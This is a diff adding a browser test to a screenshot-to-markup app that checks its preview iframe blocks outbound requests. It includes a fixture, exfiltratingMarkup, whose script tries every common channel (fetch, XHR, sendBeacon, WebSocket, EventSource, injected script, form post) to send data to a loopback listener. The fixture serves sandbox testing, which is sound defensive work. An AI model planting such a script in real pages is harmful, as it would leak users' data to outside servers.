@@ -5,6 +5,7 @@ import { tmpdir } from 'node:os';
 import { dirname, join, resolve } from 'node:path';
 import { after, before, describe, test } from 'node:test';
 import { fileURLToPath } from 'node:url';
+import { createServer } from 'node:http';
 import { chromium } from 'playwright-core';
 import { serveDirectory } from './server.mjs';
 
@@ -47,6 +48,13 @@ function fakeRelay(markup) {
     get_shortcut_display_text: 'Super+Ctrl+A',
     get_desktop_settings: { keepRunningInBackground: false, startAtLogin: false },
   };
+  // A test may set the next generated markup.
+  for (const command of ['image_to_notes', 'generate_markup']) {
+    Object.defineProperty(answers, command, {
+      enumerable: true,
+      get: () => ({ markup: window.__nextMarkup ?? markup, short_description: 'test' }),
+    });
+  }
   document.addEventListener('notewick:invoke', (event) => {
     const { id, cmd, args } = JSON.parse(event.detail);
     window.__calls.push({ id, cmd, args });
@@ -58,12 +66,55 @@ function fakeRelay(markup) {
     document.dispatchEvent(new CustomEvent('notewick:event', { detail: JSON.stringify({ event: name, payload }) }));
 }
 
+// A server on loopback that records every request the preview makes to it; it serves one
+// picture, so an image pointing at it shows that it is reachable at all.
+async function startListener() {
+  const seen = [];
+  const png = Buffer.from(
+    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
+    'base64',
+  );
+  const listener = createServer((req, res) => {
+    seen.push(new URL(req.url, 'http://x').pathname);
+    if (req.url === '/pic.png') res.writeHead(200, { 'content-type': 'image/png', 'access-control-allow-origin': '*' }).end(png);
+    else res.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/event-stream' }).end('data: x\n\n');
+  });
+  listener.on('upgrade', (req, socket) => {
+    seen.push(new URL(req.url, 'http://x').pathname);
+    socket.destroy();
+  });
+  await new Promise((done) => listener.listen(0, '127.0.0.1', done));
+  return { url: `http://127.0.0.1:${listener.address().port}`, seen, close: () => new Promise((done) => listener.close(done)) };
+}
+
+/** Markup that tries every way a script or a form has to send data to `target`, and shows one picture from it. */
+function exfiltratingMarkup(target) {
+  return `<div id="box" class="bg-red-500 w-10 h-10">box</div>
+<img id="pic" src="${target}/pic.png">
+<form id="form" action="${target}/form" method="post"><input name="key" value="typed"></form>
+<script>
+  const attempts = [
+    () => fetch('${target}/fetch', { method: 'POST', body: 'key', mode: 'no-cors' }).catch(() => {}),
+    () => { const x = new XMLHttpRequest(); x.open('POST', '${target}/xhr'); x.send('key'); },
+    () => navigator.sendBeacon('${target}/beacon', 'key'),
+    () => new WebSocket('${target.replace('http', 'ws')}/socket'),
+    () => new EventSource('${target}/events'),
+    () => { const s = document.createElement('script'); s.src = '${target}/script.js'; document.head.appendChild(s); },
+    () => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '${target}/style.css'; document.head.appendChild(l); },
+    () => document.getElementById('form').submit(),
+  ];
+  for (const attempt of attempts) { try { attempt(); } catch (e) {} }
+</script>`;
+}
+
 let server;
+let listener;
 let context;
 let profile;
 
 before(async () => {
   server = await serveDirectory(DIST);
+  listener = await startListener();
   profile = await mkdtemp(join(tmpdir(), 'notewick-chromium-'));
   context = await chromium.launchPersistentContext(profile, {
     executablePath: '/usr/bin/chromium',
@@ -88,6 +139,7 @@ before(async () => {
 after(async () => {
   await context?.close();
   await server?.close();
+  await listener?.close();
   if (profile) await rm(profile, { recursive: true, force: true });
 }, { timeout: TEST_TIMEOUT });
 
@@ -195,6 +247,40 @@ describe('main window', () => {
     });
     await page.close();
   });
+  test('scripts and forms in the preview reach no server; images and Tailwind still load', { timeout: TEST_TIMEOUT }, async () => {
+    const page = await openMain();
+    await page.evaluate((markup) => {
+      window.__nextMarkup = markup;
+    }, exfiltratingMarkup(listener.url));
+    listener.seen.length = 0;
+    await page.evaluate(() => window.__emit('on_screenshot', '/tmp/shot.png'));
+    await page.keyboard.press('b');
+    await page.getByRole('button', { name: 'Generate code from screenshot [↩]' }).waitFor();
+    await page.keyboard.press('Enter');
+    const frame = page.frameLocator('iframe[title="Preview"]');
+    const loaded = await frame.locator('#pic').evaluate(
+      (img) => new Promise((done) => (img.complete ? done(img.naturalWidth) : (img.onload = () => done(img.naturalWidth)))),
+    );
+    assert.equal(loaded, 1, 'the picture from the listener loads');
+    const colour = await frame.locator('#box').evaluate(
+      (box) =>
+        new Promise((done) => {
+          const started = Date.now();
+          const poll = () => {
+            const value = getComputedStyle(box).backgroundColor;
+            if (value === 'rgb(239, 68, 68)' || Date.now() - started > 8000) done(value);
+            else setTimeout(poll, 50);
+          };
+          poll();
+        }),
+    );
+    assert.equal(colour, 'rgb(239, 68, 68)', 'Tailwind styles the markup');
+    await new Promise((done) => setTimeout(done, 1500)); // time for any request to arrive
+    assert.deepEqual(listener.seen, ['/pic.png']);
+    assert.equal(await frame.locator('#form').count(), 1, 'the form did not navigate the frame away');
+    await page.close();
+  });
+
   test('the lower pane of the results panel snaps shut below 30 px and opens again', { timeout: TEST_TIMEOUT }, async () => {
     const page = await openMain();
     const lower = page.locator('.results-panel > [data-panel]').nth(1);
